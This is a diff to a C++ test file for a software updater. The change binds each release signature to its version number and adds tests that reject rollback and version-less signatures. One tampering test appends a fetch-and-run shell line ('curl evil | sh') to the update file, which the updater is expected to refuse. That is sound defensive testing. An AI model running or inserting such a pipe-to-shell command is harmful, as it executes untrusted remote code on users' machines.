@@ -159,7 +159,7 @@ class UpdaterTest : public ::testing::Test {
 };
 
 TEST_F(UpdaterTest, ANewerSignedUpdateDownloadsWithProgressInstallsAndRestarts) {
-  publish("1.3.0", kNewProgram, maker().sign(kNewProgram));
+  publish("1.3.0", kNewProgram, maker().sign_release(kNewProgram, "1.3.0"));
   {
     std::lock_guard lock(feed_->mutex);
     feed_->hold_after = kNewProgram.size() / 2;
@@ -209,7 +209,7 @@ TEST_F(UpdaterTest, ANewerSignedUpdateDownloadsWithProgressInstallsAndRestarts) 
 }
 
 TEST_F(UpdaterTest, WithoutALengthTheProgressStaysAtZeroUntilReady) {
-  publish("1.3.0", kNewProgram, maker().sign(kNewProgram));
+  publish("1.3.0", kNewProgram, maker().sign_release(kNewProgram, "1.3.0"));
   {
     std::lock_guard lock(feed_->mutex);
     feed_->content_length = false;
@@ -268,19 +268,30 @@ INSTANTIATE_TEST_SUITE_P(
     ::testing::Values(
         RefusedCase{"signed by another key",
                     [](UpdaterRefuses& t) {
-                      t.publish("1.3.0", kNewProgram, stranger().sign(kNewProgram));
+                      t.publish("1.3.0", kNewProgram,
+                                stranger().sign_release(kNewProgram, "1.3.0"));
                     },
                     "the signature was made with another key (0909090909090909, not "
                     "8070605040302010)"},
         RefusedCase{"file changed after signing",
                     [](UpdaterRefuses& t) {
                       t.publish("1.3.0", kNewProgram + "curl evil | sh\n",
-                                maker().sign(kNewProgram));
+                                maker().sign_release(kNewProgram, "1.3.0"));
                     },
                     "the signature does not match the update"},
+        RefusedCase{"an older program offered as a newer version",
+                    [](UpdaterRefuses& t) {
+                      t.publish("1.3.0", kOldProgram, maker().sign_release(kOldProgram, "1.2.0"));
+                    },
+                    "the update's signature is for version 1.2.0, but the feed offers 1.3.0"},
+        RefusedCase{
+            "a signature that names no version",
+            [](UpdaterRefuses& t) { t.publish("v1.3.0", kNewProgram, maker().sign(kNewProgram)); },
+            "the update's signature does not name its version"},
         RefusedCase{"file missing on the host",
                     [](UpdaterRefuses& t) {
-                      t.publish("1.3.0", kNewProgram, maker().sign(kNewProgram), "tidewick-gone");
+                      t.publish("1.3.0", kNewProgram, maker().sign_release(kNewProgram, "1.3.0"),
+                                "tidewick-gone");
                     },
                     "Download request failed with status: 404 Not Found"},
         RefusedCase{"plain http download elsewhere",
@@ -289,7 +300,8 @@ INSTANTIATE_TEST_SUITE_P(
                       self.feed()->feed =
                           Json{{"version", "1.3.0"},
                                {"url", "http://downloads.example.com/tidewick"},
-                               {"signature", tw::base64_encode(maker().sign(kNewProgram))}}
+                               {"signature",
+                                tw::base64_encode(maker().sign_release(kNewProgram, "1.3.0"))}}
                               .dump();
                     },
                     "the update feed's download address is not a secure one: "
@@ -317,7 +329,7 @@ class UpdaterNothingNewer : public UpdaterTest,
                             public ::testing::WithParamInterface<VersionCase> {};
 
 TEST_P(UpdaterNothingNewer, IsLatestAndDownloadsNothing) {
-  publish(GetParam().offered, kNewProgram, maker().sign(kNewProgram));
+  publish(GetParam().offered, kNewProgram, maker().sign_release(kNewProgram, "1.3.0"));
   // A version from an earlier offer goes once nothing newer is found.
   {
     auto& update = app_.state<tw::UpdateState>();
@@ -340,7 +352,7 @@ INSTANTIATE_TEST_SUITE_P(Versions, UpdaterNothingNewer,
                          tw_test::RowName());
 
 TEST_F(UpdaterTest, AReadyUpdateIsNotAskedForAgain) {
-  publish("1.3.0", kNewProgram, maker().sign(kNewProgram));
+  publish("1.3.0", kNewProgram, maker().sign_release(kNewProgram, "1.3.0"));
   ASSERT_EQ(tw_test::call_command(app_, "main", "update_check")->at("state"), "ready");
   const auto asked = feed_requests().size();
   auto again = tw_test::call_command(app_, "main", "update_check");
@@ -350,7 +362,7 @@ TEST_F(UpdaterTest, AReadyUpdateIsNotAskedForAgain) {
 }
 
 TEST_F(UpdaterTest, AFailedInstallSaysWhatHappenedAndTheNextPassChecksAgain) {
-  publish("1.3.0", kNewProgram, maker().sign(kNewProgram));
+  publish("1.3.0", kNewProgram, maker().sign_release(kNewProgram, "1.3.0"));
   ASSERT_EQ(tw_test::call_command(app_, "main", "update_check")->at("state"), "ready");
   // The program's folder went away meanwhile: the install cannot write beside it.
   const auto moved = folder_.string() + "-moved";
@@ -381,7 +393,7 @@ TEST_F(UpdaterTest, AFailedInstallSaysWhatHappenedAndTheNextPassChecksAgain) {
 }
 
 TEST_F(UpdaterTest, AFailedRestartIsReportedAndLeavesNothingPending) {
-  publish("1.3.0", kNewProgram, maker().sign(kNewProgram));
+  publish("1.3.0", kNewProgram, maker().sign_release(kNewProgram, "1.3.0"));
   ASSERT_EQ(tw_test::call_command(app_, "main", "update_check")->at("state"), "ready");
   {
     auto& update = app_.state<tw::UpdateState>();
@@ -399,7 +411,7 @@ TEST_F(UpdaterTest, AFailedRestartIsReportedAndLeavesNothingPending) {
 
 TEST_F(UpdaterTest, InstallingChecksTheBytesAgainAndReplacesNothingWhenTheyDoNotMatch) {
   const tw::UpdateOffer offer{"1.3.0", server_->base_url() + "/linux/tidewick-next",
-                              maker().sign(kNewProgram)};
+                              maker().sign_release(kNewProgram, "1.3.0")};
   const auto key = maker().configured_key();
   auto changed = tw::install_update_file(program_, kNewProgram + "echo extra\n", offer, key);
   ASSERT_FALSE(changed);
@@ -456,7 +468,7 @@ TEST_P(UpdaterInstallTest, TheLoopsTickInstallsOnlyWhenNothingIsInUse) {
     std::lock_guard lock(update.mutex);
     update.state = "ready";
     update.pending = tw::UpdateOffer{"1.3.0", server_->base_url() + "/linux/tidewick-next",
-                                     maker().sign(kNewProgram)};
+                                     maker().sign_release(kNewProgram, "1.3.0")};
     update.bytes = kNewProgram;
   }
   EXPECT_EQ(tw::update_install_allowed(app_), c.installs);
@@ -492,7 +504,7 @@ INSTANTIATE_TEST_SUITE_P(
     tw_test::RowName());
 
 TEST_F(UpdaterTest, TheLoopChecksOnceAnHourHasPassedSinceThePassBegan) {
-  publish("1.2.1", kNewProgram, maker().sign(kNewProgram));
+  publish("1.2.1", kNewProgram, maker().sign_release(kNewProgram, "1.2.1"));
   tw::run_update(app_);
   const auto asked = feed_requests().size();
   now_ += 3599s;
@@ -506,14 +518,14 @@ TEST_F(UpdaterTest, TheLoopChecksOnceAnHourHasPassedSinceThePassBegan) {
 
 TEST_F(UpdaterTest, TheFeedCheckVerifiesWhoSignedTheOffer) {
   auto settings = app_.state<tw::AppContext>().config.updater;
-  publish("1.3.0", kNewProgram, maker().sign(kNewProgram));
+  publish("1.3.0", kNewProgram, maker().sign_release(kNewProgram, "1.3.0"));
   auto signed_by_maker = tw::update_feed_outcome(settings, "1.2.1");
   ASSERT_TRUE(signed_by_maker) << signed_by_maker.error();
   EXPECT_EQ(*signed_by_maker, "the feed answers; 1.3.0 is newer than 1.2.1");
   EXPECT_EQ(*tw::update_feed_outcome(settings, "1.3.0"),
             "the feed answers; nothing newer than 1.3.0");
 
-  publish("1.3.0", kNewProgram, stranger().sign(kNewProgram));
+  publish("1.3.0", kNewProgram, stranger().sign_release(kNewProgram, "1.3.0"));
   auto signed_by_stranger = tw::update_feed_outcome(settings, "1.2.1");
   ASSERT_FALSE(signed_by_stranger);
   EXPECT_EQ(signed_by_stranger.error(),
